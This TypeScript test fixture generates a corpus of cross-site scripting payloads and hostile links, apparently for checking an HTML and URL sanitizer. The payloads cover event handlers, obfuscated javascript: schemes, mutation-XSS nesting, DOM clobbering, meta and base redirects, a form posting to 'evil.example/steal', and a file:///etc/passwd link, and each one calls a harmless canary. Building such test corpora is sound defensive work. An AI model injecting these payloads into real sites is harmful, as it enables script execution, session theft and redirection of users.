// Our own corpus of hostile markup and links. Every payload that ever ran would call the canary
// `__pwned(n)` (or open a dialog, or navigate away), which the test watches for.

const canary = (n: number) => `__pwned(${n})`;

const HANDLERS = ['onerror', 'onload', 'onmouseover', 'onfocus', 'onclick', 'onanimationstart', 'ontoggle', 'onpointerenter', 'onbegin', 'onwheel', 'onscroll', 'onfocusin', 'onauxclick', 'ontransitionend', 'onbeforetoggle'];
const HANDLER_TAGS = [
  (a: string) => `<img src=x ${a}>`,
  (a: string) => `<svg ${a}><animate attributeName=x dur=1s ${a}></svg>`,
  (a: string) => `<details open ${a}><summary>x</summary></details>`,
  (a: string) => `<video src=x ${a}></video>`,
  (a: string) => `<input autofocus ${a}>`,
  (a: string) => `<div tabindex=1 autofocus style="animation:spin 1s" ${a}>x</div>`,
  (a: string) => `<body ${a}>`,
  (a: string) => `<a href="#" ${a}>x</a>`,
];

const URL_ATTRS = [
  (u: string) => `<a href="${u}">x</a>`,
  (u: string) => `<img src="${u}">`,
  (u: string) => `<iframe src="${u}"></iframe>`,
  (u: string) => `<form action="${u}"><input type=submit></form>`,
  (u: string) => `<button formaction="${u}">x</button>`,
  (u: string) => `<object data="${u}"></object>`,
  (u: string) => `<embed src="${u}">`,
  (u: string) => `<video poster="${u}"></video>`,
  (u: string) => `<audio><source src="${u}"></audio>`,
  (u: string) => `<link rel=stylesheet href="${u}">`,
  (u: string) => `<area href="${u}">`,
  (u: string) => `<svg><a xlink:href="${u}"><text y=20>x</text></a></svg>`,
  (u: string) => `<svg><use href="${u}"/></svg>`,
  (u: string) => `<math><mi href="${u}">x</mi></math>`,
  (u: string) => `<img srcset="${u} 1x">`,
  (u: string) => `<blockquote cite="${u}">x</blockquote>`,
  (u: string) => `<a ping="${u}" href="https://site.example/">x</a>`,
  (u: string) => `<table background="${u}"><tr><td>x</td></tr></table>`,
  (u: string) => `<script src="${u}"></script>`,
  (u: string) => `<frameset><frame src="${u}"></frameset>`,
];
const SCHEMES = [
  (c: string) => `javascript:${c}`,
  (c: string) => `JaVaScRiPt:${c}`,
  (c: string) => ` \tjavascript:${c}`,
  (c: string) => `java&#x09;script:${c}`,
  (c: string) => `&#106;avascript:${c}`,
  (c: string) => `data:text/html,<script>top.${c}</script>`,
  (c: string) => `vbscript:${c}`,
];

const OTHERS = [
  (c: string) => `<svg><style><img src=x onerror=${c}></style></svg>`,
  (c: string) => `<math><mtext><table><mglyph><style><img src=x onerror=${c}></style></mglyph></table></mtext></math>`,
  (c: string) => `<noscript><p title="</noscript><img src=x onerror=${c}>"></p></noscript>`,
  (c: string) => `<svg></p><style><a id="</style><img src=1 onerror=${c}>"></a></style></svg>`,
  (c: string) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${c}>`,
  (c: string) => `<math><mi><table><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=${c} src=1>"></path></textarea></mtext></svg></mglyph></mi></table></mi></math>`,
  (c: string) => `<template><img src=x onerror=${c}></template>`,
  (c: string) => `<xmp><img src=x onerror=${c}></xmp>`,
  (c: string) => `<iframe srcdoc="<script>top.${c}</script>"></iframe>`,
  (c: string) => `<iframe srcdoc="&lt;img src=x onerror=top.${c}&gt;"></iframe>`,
  () => `<meta http-equiv="refresh" content="0;url=https://evil.example/">`,
  (c: string) => `<meta http-equiv="refresh" content="0;url=javascript:${c}">`,
  () => `<base href="https://evil.example/">`,
  (c: string) => `<base href="javascript:${c}//">`,
  () => `<form action="https://evil.example/steal" method=post><input name=x value=1><input type=submit id=go></form>`,
  (c: string) => `<form id=f></form><button form=f formaction="javascript:${c}">x</button>`,
  () => `<img name=getElementById><img name=querySelector>`,
  () => `<form id=__pwned></form><a id=defaultView></a>`,
  () => `<img name=cookie><form name=body></form>`,
  () => `<a id=location href="https://evil.example/">x</a>`,
  () => `<img id=root>`,
  (c: string) => `<svg><script>${c}</script></svg>`,
  (c: string) => `<script>${c}</script>`,
  (c: string) => `<scr<script>ipt>${c}</scr</script>ipt>`,
  (c: string) => `<style>@import "javascript:${c}";</style>`,
  (c: string) => `<div style="background:url(javascript:${c})">x</div>`,
  (c: string) => `<object data="data:text/html;base64,${Buffer.from(`<script>top.${c}</script>`).toString('base64')}"></object>`,
  (c: string) => `<isindex action="javascript:${c}" type=submit>`,
  (c: string) => `<a href="javas&#99;ript:${c}">x</a>`,
  (c: string) => `<a href="\u0001javascript:${c}">x</a>`,
  (c: string) => `<img src="x" onerror="${c}"//`,
  (c: string) => `"><img src=x onerror=${c}>`,
  (c: string) => `'><svg onload=${c}>`,
  (c: string) => `</title><script>${c}</script>`,
  (c: string) => `<!--<img src="--><img src=x onerror=${c}//">`,
];

/** Every payload of the corpus; each calls its own canary number. */
function hostileCorpus(): string[] {
  const makers: ((c: string) => string)[] = [
    ...HANDLERS.flatMap((handler) => HANDLER_TAGS.map((tag) => (c: string) => tag(`${handler}=${c}`))),
    ...URL_ATTRS.flatMap((attr) => SCHEMES.map((scheme) => (c: string) => attr(scheme(c)))),
    ...OTHERS,
  ];
  return makers.map((make, n) => make(canary(n)));
}

/** Links as the API might send them in URL fields: only http(s) ones may ever be opened. */
function hostileLinks(): string[] {
  return SCHEMES.map((scheme, n) => scheme(canary(1000 + n))).concat(['//evil.example/x', 'file:///etc/passwd', 'intent://x#Intent;end', 'zeltaplayer://open?data=x', 'about:blank', 'blob:https://evil.example/1']);
}

/** The whole corpus: markup payloads and hostile links. */
export const hostilePayloads = (): string[] => [...hostileCorpus(), ...hostileLinks()];
